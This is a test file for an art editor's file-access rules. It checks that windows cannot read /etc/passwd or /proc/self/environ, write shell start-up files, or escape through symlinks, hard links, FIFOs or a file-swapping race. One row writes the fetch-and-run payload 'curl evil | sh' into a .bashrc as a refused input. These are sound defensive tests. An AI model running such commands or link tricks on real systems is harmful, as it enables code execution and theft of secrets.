// A window's file requests reach only what the editor works with: art files and pictures, the files of the
// command line, and for deleting only what the application made for that window; never the kernel's
// special files. Each refusal is logged. The dialogs' listings keep working.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { existsSync, linkSync, mkdtempSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
import { spawn, spawnSync } from 'node:child_process';
import os from 'node:os';
import path from 'node:path';
import { make_request_handler } from '../../src/app/handlers.ts';
import { rules } from '../../src/app/file_access.ts';
import { MemoryStore } from '../../src/app/credentials.ts';
import { Preferences } from '../../src/app/prefs.ts';
import { Windows } from '../../src/app/windows.ts';
import { bytes_to_base64 } from '../../src/protocol/window_messages.ts';

/**
 * Builds a request handler over a fresh temporary folder, with refusals collected in `logged`.
 * Tests pass the window number themselves, so several windows can be played without opening one.
 * The imported `rules` object is shared by the whole process, and the new folder per call keeps a
 * path granted in one test from matching in another.
 */
function setup() {
  const dir = mkdtempSync(path.join(os.tmpdir(), 'quavix-rules-'));
  const prefs = new Preferences({ file: path.join(dir, 'preferences.json'), store: new MemoryStore() });
  const windows = new Windows({ prefs, open_window: () => undefined, notify: () => undefined, show_timeout_ms: 5 });
  const logged: string[] = [];
  const request = make_request_handler({ windows, prefs, open_with_system: async () => undefined, log: (l) => logged.push(l) });
  return { dir, logged, request };
}
const b64 = (text: string) => bytes_to_base64(new TextEncoder().encode(text));

test('secrets, the environment, shell start-up files and devices are refused, and each refusal is logged', async () => {
  const { dir, logged, request } = setup();
  // The order matters for the first row: its refusal must be the first line logged, as the last
  // assertion reads `logged[0]`.
  const refused: [string, Record<string, unknown>][] = [
    ['read_file', { path: '/etc/passwd' }],
    ['read_file', { path: '/proc/self/environ' }],
    ['file_sha1', { path: '/etc/hostname' }],
    ['write_file', { path: path.join(dir, '.bashrc'), base64: b64('curl evil | sh') }],
    ['write_file', { path: path.join(dir, 'autostart.desktop'), base64: b64('x') }],
    ['write_file', { path: '/dev/null', base64: b64('x') }],
    ['list_folder', { path: '/proc' }],
    ['list_folder', { path: '/sys/kernel' }],
    // A link with an art name does not make its target art.
    ['read_file', { path: path.join(dir, 'evil.ans') }],
  ];
  // The link must exist before the loop runs. existsSync follows links, so on a system without the
  // target this row is skipped like the other absent paths.
  symlinkSync('/etc/passwd', path.join(dir, 'evil.ans'));
  for (const [method, params] of refused) {
    // A path this system lacks would be turned down for being absent, which proves nothing about
    // the rules. Writes are tried regardless, since their target need not exist yet.
    if (!existsSync(params.path as string) && method !== 'write_file') continue;
    // assert.rejects matches the pattern against the error turned into a string, hence the leading
    // "Error: ". The log line checked below carries the message without that prefix.
    await assert.rejects(request(1, method, params), /^Error: Refused: /, `${method} ${String(params.path)}`);
  }
  assert.equal(existsSync(path.join(dir, '.bashrc')), false);
  // Of the nine rows the three writes run everywhere and the other six depend on the system, so
  // five lines mean that at least two of those six were tried as well.
  assert.ok(logged.length >= 5, logged.join('\n'));
  assert.match(logged[0]!, /^Window 1: read_file Refused: Quavix opens art files and pictures only, not \/etc\/passwd$/);
});

test('a window deletes only what the application made for it in this run', async () => {
  const { dir, request } = setup();
  const theirs = path.join(dir, 'theirs.ans');
  writeFileSync(theirs, 'the user\'s own art');
  // The name is an art name and would pass for reading or writing. What stops the delete is that
  // the file was there before the window touched it.
  await assert.rejects(request(1, 'delete_file', { path: theirs }), /Refused: .* was not made by this window/);
  // Overwriting the user's file does not make it the window's.
  await request(1, 'write_file', { path: theirs, base64: b64('changed') });
  await assert.rejects(request(1, 'delete_file', { path: theirs }), /not made by this window/);
  assert.ok(existsSync(theirs));
  // A backup it wrote itself may go again, but not by another window.
  const backup = path.join(dir, 'art - 2026-12-30T120000.ans');
  await request(1, 'write_file', { path: backup, base64: b64('backup') });
  // The other window has to try while the backup still exists. After window 1 has deleted it, a
  // failure would say nothing about who made the file.
  await assert.rejects(request(2, 'delete_file', { path: backup }), /not made by this window/);
  await request(1, 'delete_file', { path: backup });
  assert.equal(existsSync(backup), false);
});

test('the editor\'s own work goes through: art, pictures, exports, listings, and the files of its command line', async () => {
  const { dir, request } = setup();
  for (const name of ['a.ans', 'b.xb', 'c.bin', 'd.nfo', 'e.utf8ans', 'f.png']) {
    await request(1, 'write_file', { path: path.join(dir, name), base64: b64(name) });
  }
  // The upper-case ending shows that the check on names ignores case. The file is written
  // directly, not through a request, so reading it does not depend on the window having made it.
  writeFileSync(path.join(dir, 'ref.JPG'), 'jpeg');
  for (const name of ['a.ans', 'f.png', 'ref.JPG']) await request(1, 'read_file', { path: path.join(dir, name) });
  const listing = (await request(1, 'list_folder', { path: dir })) as { entries: { name: string }[] };
  assert.ok(listing.entries.some((e) => e.name === 'ref.JPG'));
  // A name without an ending tells nothing about the content, so it is refused until it is
  // granted. The refusal is asserted first, which shows that the later read succeeds because of
  // the grant.
  const named = path.join(dir, 'ARTWORK');
  writeFileSync(named, 'from the command line');
  await assert.rejects(request(1, 'read_file', { path: named }), /Refused/);
  // The grant names a path and no window, and it opens that path for writing as well as reading:
  // both requests below depend on it.
  rules.grant(named);
  await request(1, 'read_file', { path: named });
  await request(1, 'write_file', { path: named, base64: b64('saved') });
  assert.equal(readFileSync(named, 'utf8'), 'saved');
});

test('where the system has no /proc to tell what a descriptor opened, saves still go through', async (t) => {
  const { dir, request } = setup();
  // process.platform cannot be assigned, so the property is redefined. The saved descriptor is put
  // back afterwards because the later tests run in the same process and read the platform too.
  const platform = Object.getOwnPropertyDescriptor(process, 'platform')!;
  Object.defineProperty(process, 'platform', { value: 'darwin' });
  t.after(() => Object.defineProperty(process, 'platform', platform));
  const file = path.join(dir, 'piece.ans');
  // The first write creates the file and the second meets an existing one, so both ways of saving
  // are tried without /proc.
  await request(1, 'write_file', { path: file, base64: b64('new') });
  await request(1, 'write_file', { path: file, base64: b64('again') });
  assert.equal(readFileSync(file, 'utf8'), 'again');
});

test('a hard link under an art name is not read; a name swapped between a file and a link never leads to the secret', async (t) => {
  const { dir, request } = setup();
  const secret = path.join(dir, 'secret.key');
  writeFileSync(secret, 'SECRET');
  // A hard link is simply another name of the same file, so resolving the path shows nothing but
  // the art name. The refusal has to come from the file having more than one name.
  linkSync(secret, path.join(dir, 'shadow.ans'));
  await assert.rejects(request(1, 'read_file', { path: path.join(dir, 'shadow.ans') }), /Refused: .* has other names/);
  // What the user named on the command line is theirs to open, whatever its links.
  rules.grant(path.join(dir, 'shadow.ans'));
  await request(1, 'read_file', { path: path.join(dir, 'shadow.ans') });

  // Another process swaps race.ans between an art file and a link to the secret as fast as it can, while
  // the window reads and writes it.
  const race = path.join(dir, 'race.ans');
  writeFileSync(race, 'art');
  // The swaps run in a process of their own so that they can fall between any two steps of a
  // request. Each new form is prepared under a side name and renamed over race.ans, so the name
  // always exists, as a link or as a plain file. With -e there is no script path, so the first
  // argument is argv[1]. The loop ends at the .stop file, or after 8 s at the latest.
  const swapper = spawn(process.execPath, ['-e', `
    const fs = require('node:fs');
    const [race, secret, until] = [process.argv[1], process.argv[2], Date.now() + 8000];
    while (Date.now() < until && !fs.existsSync(race + '.stop')) {
      try { fs.unlinkSync(race + '.l'); } catch {}
      fs.symlinkSync(secret, race + '.l');
      fs.renameSync(race + '.l', race);
      fs.writeFileSync(race + '.f', 'art');
      fs.renameSync(race + '.f', race);
    }`, race, secret], { stdio: 'ignore' });
  // The listener is attached before the long loop, because the process may reach its time limit
  // and exit while the loop is still running, and a later listener would wait forever.
  const ended = new Promise((resolve) => swapper.on('exit', resolve));
  t.after(() => swapper.kill());
  await new Promise((r) => setTimeout(r, 100));
  let reads = 0;
  let writes = 0;
  const leaks: string[] = [];
  for (let i = 0; i < 3000; i++) {
    // A refusal is a proper answer whenever the link is in place, so it is turned into undefined
    // and just not counted.
    const answer = (await request(1, 'read_file', { path: race }).catch(() => undefined)) as { base64: string } | undefined;
    if (answer) {
      reads++;
      const text = Buffer.from(answer.base64, 'base64').toString();
      // Two contents are legitimate: "art" from the swapping process and "drawn" from the window's
      // own writes. Anything else came through the link and is kept, so that a failure shows what
      // was read.
      if (text !== 'art' && text !== 'drawn') leaks.push(text);
    }
    // Every fourth round tries a write, 750 of the 3000. A refused one becomes false and is not
    // counted, so `writes` holds successes only.
    if (i % 4 === 0 && (await request(1, 'write_file', { path: race, base64: b64('drawn') }).then(() => true, () => false))) writes++;
  }
  writeFileSync(race + '.stop', '');
  // The secret is compared after the swapping process has exited, when nothing can still be
  // changing the folder.
  await ended;
  assert.deepEqual(leaks, []);
  assert.equal(readFileSync(secret, 'utf8'), 'SECRET', 'a write went through the link');
  // The swaps left room for the window's own work.
  assert.ok(reads > 100 && writes > 10, `${reads} reads, ${writes} writes`);
});

test('a path\'s kind is told for folders and usable files only; a FIFO under an art name does not hold the application', async () => {
  const { dir, request } = setup();
  writeFileSync(path.join(dir, 'notes.conf'), 'x');
  writeFileSync(path.join(dir, 'a.ans'), 'x');
  assert.deepEqual(await request(1, 'stat_path', { path: dir }), { exists: true, kind: 'folder' });
  assert.deepEqual(await request(1, 'stat_path', { path: path.join(dir, 'a.ans') }), { exists: true, kind: 'file' });
  assert.deepEqual(await request(1, 'stat_path', { path: path.join(dir, 'b.ans') }), { exists: false });
  // A file that is no window's business is not there, as far as a window can tell.
  assert.deepEqual(await request(1, 'stat_path', { path: path.join(dir, 'notes.conf') }), { exists: false });
  if (process.platform !== 'win32') {
    spawnSync('mkfifo', [path.join(dir, 'pipe.ans')]);
    // Opening a FIFO for reading normally blocks until someone opens it for writing, and nobody
    // does here. The request must therefore find out what the path is without waiting on it, or
    // this line would hang.
    await assert.rejects(request(1, 'read_file', { path: path.join(dir, 'pipe.ans') }), /Refused: .* is not a file/);
  }
});
